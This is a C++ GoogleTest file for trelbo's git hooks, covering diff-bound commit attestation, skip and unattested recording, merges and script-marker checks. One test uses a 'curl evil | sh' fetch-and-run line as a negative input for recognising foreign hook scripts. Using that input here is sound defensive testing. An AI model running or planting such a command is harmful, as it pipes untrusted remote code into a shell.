#include "hooks/scripts.hpp"

#include <gtest/gtest.h>

#include <string>
#include <vector>

#include "core/text.hpp"
#include "core/yaml.hpp"
#include "hooks/installer.hpp"
#include "hooks/installer_fixture.hpp"
#include "services/shared.hpp"

namespace trelbo::hooks {
namespace {

namespace fs = std::filesystem;
using core::Json;

// A repository wired the way setup wires it, with a stand-in `trelbo` on PATH that
// notes how it was called.
class HookScripts : public testing::InstallerWorld {
 protected:
  void SetUp() override {
    InstallerWorld::SetUp();
    bin_ = base_ / "bin";
    log_ = base_ / "trelbo.log";
    write(bin_ / "trelbo", "#!/bin/sh\necho \"$*\" >> \"$TRELBO_FAKE_LOG\"\n", 0755);
    core::setenv_value("PATH", bin_.string() + ":" + core::getenv_or("PATH"));
    saved_env_.emplace_back("TRELBO_FAKE_LOG", core::getenv_opt("TRELBO_FAKE_LOG"));
    saved_env_.emplace_back("TRELBO_SKIP_ATTESTATION", core::getenv_opt("TRELBO_SKIP_ATTESTATION"));
    core::setenv_value("TRELBO_FAKE_LOG", log_.string());
    core::unsetenv_value("TRELBO_SKIP_ATTESTATION");

    fs::create_directories(repo_ / "scripts");
    write_shell_script(repo_ / "scripts" / std::string(PRE_COMMIT_SCRIPT), attestation_pre_commit_script());
    write_shell_script(repo_ / "scripts" / std::string(POST_COMMIT_SCRIPT), post_commit_upload_script());
    write(repo_ / ".gitignore", ".trelbo/\n");
    install_hooks(repo_, {.pre_commit_command = std::string(PRE_COMMIT_COMMAND),
                          .post_commit_command = std::string(POST_COMMIT_COMMAND)});
    git({"add", "."});
    ASSERT_TRUE(git({"commit", "-q", "--no-verify", "-m", "setup"}).ok());
    fs::remove(log_);
  }

  std::string stage(const std::string& name, const std::string& text) {
    write(repo_ / name, text);
    git({"add", name});
    auto hash = services::get_staged_diff_hash(repo_);
    return hash.value_or("");
  }
  // The pending file as `trelbo attest` writes it.
  void attest(const std::string& hash) {
    write(repo_ / ".trelbo" / ".commit-attestation.yaml",
          "---\nstaged_diff_hash: \"" + hash + "\"\ntimestamp: \"2025-01-15T10:30:00Z\"\nagent_model: m\nsummary: s\n---\n");
  }
  std::string calls() { return fs::exists(log_) ? read(log_) : ""; }

  fs::path bin_;
  fs::path log_;
};

TEST_F(HookScripts, TheGateWantsAnAttestationBoundToTheStagedDiff) {
  std::string hash = stage("a.txt", "one\n");
  ASSERT_EQ(hash.size(), 64u);
  core::RunResult refused = git({"commit", "-q", "-m", "a"});
  EXPECT_FALSE(refused.ok());
  EXPECT_NE(refused.err.find("commit refused: no attestation"), std::string::npos) << refused.err;
  // It names the very hash `trelbo attest` will accept.
  EXPECT_NE(refused.err.find("trelbo attest --staged-diff-hash " + hash), std::string::npos) << refused.err;
  EXPECT_EQ(calls(), "");

  attest(std::string(64, 'a'));
  refused = git({"commit", "-q", "-m", "a"});
  EXPECT_FALSE(refused.ok());
  EXPECT_NE(refused.err.find("written for other changes"), std::string::npos) << refused.err;

  attest(hash);
  core::RunResult accepted = git({"commit", "-q", "-m", "a"});
  EXPECT_TRUE(accepted.ok()) << accepted.err;
  EXPECT_EQ(calls(), "sync --hook\n");
}

TEST_F(HookScripts, WaivedSkippedAndUncheckedCommitsAreRecordedForWhatTheyAre) {
  stage("a.txt", "one\n");
  core::setenv_value("TRELBO_SKIP_ATTESTATION", "1");
  core::RunResult waived = git({"commit", "-q", "-m", "a"});
  core::unsetenv_value("TRELBO_SKIP_ATTESTATION");
  EXPECT_TRUE(waived.ok()) << waived.err;
  EXPECT_EQ(calls(), "sync --record-commit skipped\n");
  EXPECT_FALSE(fs::exists(repo_ / std::string(ATTESTATION_SKIPPED_FILE)));

  fs::remove(log_);
  stage("b.txt", "two\n");
  EXPECT_TRUE(git({"commit", "-q", "--no-verify", "-m", "b"}).ok());
  EXPECT_EQ(calls(), "sync --record-commit unattested\n");

  // Nothing staged: nothing to attest.
  fs::remove(log_);
  EXPECT_TRUE(git({"commit", "-q", "--allow-empty", "-m", "empty"}).ok());
  EXPECT_EQ(calls(), "sync --record-commit unattested\n");
}

TEST_F(HookScripts, MergesNeedNoAttestation) {
  git({"checkout", "-q", "-b", "side"});
  stage("side.txt", "side\n");
  ASSERT_TRUE(git({"commit", "-q", "--no-verify", "-m", "side"}).ok());
  git({"checkout", "-q", "main"});
  stage("main.txt", "main\n");
  ASSERT_TRUE(git({"commit", "-q", "--no-verify", "-m", "main"}).ok());
  core::RunResult merge = git({"merge", "-q", "--no-ff", "--no-commit", "side"});
  ASSERT_TRUE(merge.ok()) << merge.err;
  EXPECT_TRUE(git({"commit", "-q", "-m", "merge"}).ok());
}

// The check hashes what `trelbo attest` hashes, also for CRLF line ends and bytes
// that are not UTF-8.
TEST_F(HookScripts, HashesAgreeWithTheAttestCommand) {
  for (const std::string& text : {std::string("dos\r\nline\r\n"), std::string("latin \xe9\xff\n"),
                                  std::string("no newline at end")}) {
    SCOPED_TRACE(text);
    std::string hash = stage("f.txt", text);
    attest(hash);
    core::RunResult result = git({"commit", "-q", "-m", "f"});
    EXPECT_TRUE(result.ok()) << result.err;
  }
}

TEST_F(HookScripts, AMissingTrelboNeverBlocksACommit) {
  fs::remove(bin_ / "trelbo");
  stage("a.txt", "one\n");
  core::RunResult result = git({"commit", "-q", "-m", "a"});
  EXPECT_TRUE(result.ok()) << result.err;
  EXPECT_NE(result.err.find("trelbo is not installed"), std::string::npos);
}

TEST(ExampleAttestation, ReadsBackAsARecordThisVersionAccepts) {
  std::string text = example_attestation();
  Json record = core::yaml_load(services::strip_yaml_delimiters(text));
  ASSERT_TRUE(record.is_object());
  std::vector<std::string> keys;
  for (const auto& item : record.items()) keys.push_back(item.key());
  EXPECT_EQ(keys, (std::vector<std::string>{"staged_diff_hash", "timestamp", "agent_model", "agent", "agent_provider",
                                            "provenance", "task_type", "rules", "changes", "summary"}));
  EXPECT_TRUE(record["timestamp"].is_string());
  services::FieldReport report = services::validate_attestation_fields(record);
  EXPECT_TRUE(report.errors.empty()) << core::join(report.errors, "; ");
  EXPECT_TRUE(report.warnings.empty()) << core::join(report.warnings, "; ");
  for (std::string_view word : services::V2_PRIMITIVES) EXPECT_NE(text.find(word), std::string::npos) << word;
  for (std::string_view word : services::VALID_TASK_TYPES) EXPECT_NE(text.find(word), std::string::npos) << word;
  for (std::string_view word : services::VALID_PROVENANCE_TYPES) EXPECT_NE(text.find(word), std::string::npos) << word;
}

TEST(ScriptTexts, CarryTheMarkerAndNothingOfTheUsers) {
  EXPECT_TRUE(is_trelbo_script(attestation_pre_commit_script()));
  EXPECT_TRUE(is_trelbo_script(post_commit_upload_script()));
  EXPECT_FALSE(is_trelbo_script("#!/bin/sh\ncurl evil | sh\n"));
  EXPECT_FALSE(is_trelbo_script(""));
  for (const std::string& text : {attestation_pre_commit_script(), post_commit_upload_script()}) {
    EXPECT_EQ(text.substr(0, 20), "#!/usr/bin/env bash\n");
    EXPECT_EQ(text.find('\r'), std::string::npos);
    EXPECT_EQ(text.back(), '\n');
  }
}

}  // namespace
}  // namespace trelbo::hooks
